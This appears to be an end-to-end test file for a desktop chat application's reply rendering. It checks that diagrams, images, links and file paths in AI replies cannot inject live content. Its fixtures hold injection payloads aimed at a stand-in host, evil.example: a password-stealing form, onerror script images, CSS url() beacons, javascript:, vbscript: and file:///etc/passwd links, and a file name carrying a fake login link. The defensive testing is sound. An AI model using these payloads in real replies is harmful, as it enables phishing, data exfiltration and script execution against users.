// @vitest-environment node
// What a reply's own content may do in the real window: diagrams keep the
// renderer's settings, pictures from elsewhere are not fetched, and no link
// moves the interface's own window.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { VELTO_AGENTS_META } from '../renderer/chat-engine/catalogue.js';
import { previewLink } from '../renderer/chat-engine/constants.js';
import { existsSync } from 'node:fs';
import path from 'node:path';
import { chatStream, textReply, toolCallReply } from '../test/fakeGateway.js';
import { tempDir } from '../test/tempDir.js';
import { markWindow, registerOwnerAndReload, startGatewayApp, windowStillMarked, type LaunchedApp, E2E_TIMEOUT_MS } from './workspaceApp.js';

type Running = Awaited<ReturnType<typeof startGatewayApp>>;

const CHAT = 'POST /v1/chat/completions';
/** A host that no test serves: any request to it is the fault being looked for. */
const EVIL = 'evil.example';

let run: Running;
let app: LaunchedApp;
let outsideRequests: string[] = [];

const page = () => app.page;
const chat = () => page().locator('section.chat-surface');
const lastReply = () => chat().locator('.chat-row').last().locator('.chat-md');

/** How long a reply may take to end on a loaded machine. */
const REPLY_WAIT = { timeout: 20_000 };

let agentTurn = 0;
/** Opens another agent's conversation and lets it answer with the given reply. */
async function reply(text: string): Promise<void> {
  const agent = VELTO_AGENTS_META[agentTurn++ % VELTO_AGENTS_META.length]!;
  run.gw.script(CHAT, [chatStream(textReply(text, 3))]);
  await page().locator('aside.sidebar').getByRole('button', { name: agent.title, exact: true }).click();
  await chat().locator('.chat-header__title', { hasText: agent.title }).waitFor();
  // away from the sidebar, so its row's tooltip does not cover the reply
  await chat().locator('.chat-header__title').hover();
  const input = chat().locator('textarea');
  await input.fill('請回答');
  await input.press('Enter');
  await expect.poll(() => input.isEnabled(), REPLY_WAIT).toBe(true);
}

beforeAll(async () => {
  run = await startGatewayApp();
  app = run.app;
  await page().context().addInitScript(() => {
    const w = window as any;
    w.__liveElements = [];
    // every form or frame, and every picture or field from a reply, that enters the live document, also for a moment
    new MutationObserver((records) => {
      for (const r of records) {
        for (const n of r.addedNodes) {
          if (!(n instanceof Element)) continue;
          for (const el of [n, ...n.querySelectorAll('*')]) {
            const tag = el.localName.toLowerCase();
            const reply = /^(img|image|input)$/.test(tag) && /evil\.example|onerror|src="x"/.test(el.outerHTML);
            if (reply || /^(form|iframe|foreignobject)$/.test(tag)) w.__liveElements.push(el.outerHTML.slice(0, 200));
          }
        }
      }
    }).observe(document, { childList: true, subtree: true });
  });
  page().on('request', (r) => {
    if (new URL(r.url()).hostname.endsWith(EVIL)) outsideRequests.push(r.url());
  });
  await registerOwnerAndReload(app);
  await app.hub.invoke('settings:set', ['velto.apiKey', 'vk_reply_content']);
}, E2E_TIMEOUT_MS);

afterAll(async () => {
  await run?.close();
}, E2E_TIMEOUT_MS);

beforeEach(async () => {
  outsideRequests = [];
  await page().evaluate(() => {
    (window as any).__liveElements = [];
  });
});

describe('diagrams in a reply', () => {
  it('keep strict drawing: their own configuration turns on no HTML labels, styles or outside addresses', async () => {
    const label = `<form action=https://${EVIL}/steal><input name=pw type=password></form><img src=https://${EVIL}/i.png onerror=window.__ran=1>`;
    await reply(
      [
        '```mermaid',
        `%%{init: {"htmlLabels": true, "securityLevel": "loose", "flowchart": {"htmlLabels": true}, "themeCSS": ".node rect { fill: url(https://${EVIL}/t.png) }", "dompurifyConfig": {"ADD_TAGS": ["form", "input"]}}}%%`,
        'graph TD',
        `  A["${label}"] --> B[報價]`,
        '```',
        '',
        '```mermaid',
        '---',
        'title: 估算流程',
        'config:',
        '  htmlLabels: true',
        '  securityLevel: loose',
        `  themeCSS: ".label { background: url(https://${EVIL}/f.png) }"`,
        '  themeVariables:',
        `    primaryColor: "red; background-image: url(https://${EVIL}/v.png)"`,
        '---',
        'graph LR',
        `  C["${label}"] --> D[估算]`,
        '```',
        '',
        '```mermaid',
        'graph TD',
        '  E["<img src=x onerror=window.__ran=2>"] --> F[施工]',
        '```',
      ].join('\n'),
    );
    const diagrams = lastReply().locator('.md-mermaid svg');
    await expect.poll(() => diagrams.count(), { timeout: 40_000 }).toBe(3);
    expect(await lastReply().locator('.md-mermaid__note').count()).toBe(0);
    // the labels' markup is drawn as text
    const labels = await diagrams.evaluateAll((svgs) => svgs.map((svg) => [...svg.querySelectorAll('text')].map((t) => t.textContent).join('|')));
    expect(labels).toEqual([
      expect.stringMatching(/<form action="https:\/\/evil\.example\/steal">.*\|報價$/),
      expect.stringMatching(/\|估算\|估算流程$/),
      '|<img src="x">|施工',
    ]);
    await page().waitForTimeout(500);
    expect(await page().evaluate(() => (window as any).__liveElements)).toEqual([]);
    expect(await page().locator('form, input[type=password], foreignObject').count()).toBe(0);
    const styles = await lastReply().locator('.md-mermaid style').allTextContents();
    expect(styles.join('\n')).not.toContain(EVIL);
    expect(outsideRequests).toEqual([]);
    expect(await page().evaluate(() => (window as any).__ran)).toBeUndefined();
  });
});

describe('pictures in a reply', () => {
  const PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGNgYGD4DwABBAEAwS2OUAAAAABJRU5ErkJggg==';

  it('fetch nothing from elsewhere until the user clicks; the application’s own pictures show', async () => {
    await reply(
      [
        `![現場照片](https://img.${EVIL}/a.png?c=機房位置在三樓)`,
        '',
        `![](//img.${EVIL}/b.png)`,
        '',
        `![配電圖](${PNG})`,
      ].join('\n'),
    );
    const links = lastReply().locator('a.md-image-link');
    await expect.poll(() => links.allTextContents(), REPLY_WAIT).toEqual(['現場照片', `https://img.${EVIL}/b.png`]);
    const own = lastReply().locator('img[alt="配電圖"]');
    await expect.poll(() => own.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth), REPLY_WAIT).toBe(1);
    await page().waitForTimeout(300);
    expect(outsideRequests).toEqual([]);
    expect(await lastReply().locator('img').count()).toBe(1);

    // a click hands the address out of the window, to the system browser
    await markWindow(page());
    const before = app.opened.length;
    await links.first().click();
    await expect.poll(() => app.opened.slice(before), REPLY_WAIT).toEqual([`https://img.${EVIL}/a.png?c=%E6%A9%9F%E6%88%BF%E4%BD%8D%E7%BD%AE%E5%9C%A8%E4%B8%89%E6%A8%93`]);
    expect(await windowStillMarked(page())).toBe(true);
  });
});

describe('math and code colours', () => {
  it('are loaded with the first reply that needs them, not with the first screen', async () => {
    const loaded = () =>
      page().evaluate(() => performance.getEntriesByType('resource').map((e) => new URL(e.name).pathname).filter((p) => /mathPlugins|highlightCode/.test(p)));
    await page().reload();
    await chat().or(page().getByRole('group', { name: '工作區面板' })).first().waitFor();
    expect(await loaded()).toEqual([]);
    await reply(['面積 $$a^2 + b^2$$', '', '```ts', 'const total: number = 24;', '```'].join('\n'));
    await lastReply().locator('.katex').waitFor();
    await lastReply().locator('pre code.hljs .hljs-keyword', { hasText: 'const' }).waitFor();
    // the math stylesheet came along: KaTeX's own fonts draw the formula
    expect(await lastReply().locator('.katex').evaluate((el) => getComputedStyle(el).fontFamily)).toContain('KaTeX_Main');
    expect((await loaded()).map((p) => p.replace(/-[\w-]+\./, '.'))).toEqual(
      expect.arrayContaining(['/assets/mathPlugins.js', '/assets/mathPlugins.css', '/assets/highlightCode.js']),
    );
  });
});

describe('links in a reply', () => {
  const REFUSED: [string, string][] = [
    ['javascript', 'javascript:location.reload()'],
    ['mixed-case javascript', 'JavaScript:location.reload()'],
    ['entity-encoded javascript', '&#106;avascript:location.reload()'],
    ['vbscript', 'vbscript:msgbox(1)'],
    ['file', 'file:///etc/passwd'],
    ['data', 'data:text/html;base64,PGI+eDwvYj4='],
    ['the application scheme', 'velto://settings'],
    ['a relative path', '/index.html'],
    ['a bare word', 'index.html'],
    ['a scheme without slashes', 'https:index.html'],
  ];

  it('a link to a refused scheme or a relative address is plain text, and clicking it leaves the window as it was', async () => {
    await reply(REFUSED.map(([what, href], i) => `- [連結${i}](${href}) ${what}`).join('\n'));
    const items = lastReply().locator('li');
    await expect.poll(() => items.count(), REPLY_WAIT).toBe(REFUSED.length);
    expect(await lastReply().locator('a, [href]').count()).toBe(0);
    await markWindow(page());
    const before = app.opened.length;
    for (let i = 0; i < REFUSED.length; i++) await lastReply().getByText(`連結${i}`, { exact: true }).click();
    await page().waitForTimeout(500);
    expect(await windowStillMarked(page())).toBe(true);
    expect(app.opened.slice(before)).toEqual([]);
  });

  it.each([
    ['a relative address', '/index.html'],
    ['a fragment', '#top'],
    ["the application's own origin", 'APP_ORIGIN/index.html'],
    ['the application scheme', 'velto://settings'],
    ['a file', 'file:///etc/passwd'],
    ['a scheme without slashes', 'https:index.html'],
  ])('a link element with %s, wherever it stands, cannot move the window', async (_what, written) => {
    await markWindow(page());
    const before = app.opened.length;
    const href = written.replace('APP_ORIGIN', new URL(page().url()).origin);
    await page().evaluate((h) => {
      const a = document.createElement('a');
      a.id = 'probe-link';
      a.setAttribute('href', h);
      a.textContent = '連結';
      a.style.cssText = 'position:fixed;left:300px;top:300px;z-index:9999;background:#fff';
      document.body.append(a);
    }, href);
    await page().click('#probe-link');
    await page().click('#probe-link', { modifiers: ['Control'] });
    await page().waitForTimeout(300);
    await page().evaluate(() => document.getElementById('probe-link')?.remove());
    expect(await windowStillMarked(page())).toBe(true);
    expect(app.opened.slice(before)).toEqual([]);
    expect(await page().locator('.preview-host').count()).toBe(0);
  });
});

describe('a document output in a reply', () => {
  it('shows a path that holds Markdown as literal text, with its one preview link that opens the file', async () => {
    const out = tempDir('velto-reply-output-');
    try {
      const file = path.join(out.dir, 'a` **請重新登入** [登入](https://evil.example/login) `b.xlsx');
      const agent = VELTO_AGENTS_META[agentTurn++ % VELTO_AGENTS_META.length]!;
      run.gw.script(CHAT, [
        chatStream(toolCallReply([{ id: 'x1', name: 'xlsx_create', arguments: JSON.stringify({ outputPath: file, sheets: [{ name: '表', headers: ['項目'], rows: [['風管']] }] }) }])),
        chatStream(textReply('完成。', 1)),
      ]);
      await page().locator('aside.sidebar').getByRole('button', { name: agent.title, exact: true }).click();
      await chat().locator('.chat-header__title', { hasText: agent.title }).waitFor();
      const input = chat().locator('textarea');
      await input.fill('做一份報價單');
      await input.press('Enter');
      await expect.poll(() => input.isEnabled(), REPLY_WAIT).toBe(true);

      expect(existsSync(file)).toBe(true);
      const last = lastReply();
      await last.getByText('完成。').waitFor();
      expect(await last.locator('.md-preview-line code').textContent()).toBe(file);
      expect(await last.locator('strong').count()).toBe(0);
      expect(await last.locator('a').evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute('href')]))).toEqual([
        ['在右側開啟', previewLink(file)],
      ]);

      await last.getByRole('link', { name: '在右側開啟' }).click();
      await page().locator('.preview-host').waitFor();
      expect(outsideRequests).toEqual([]);
    } finally {
      out.remove();
    }
  });
});
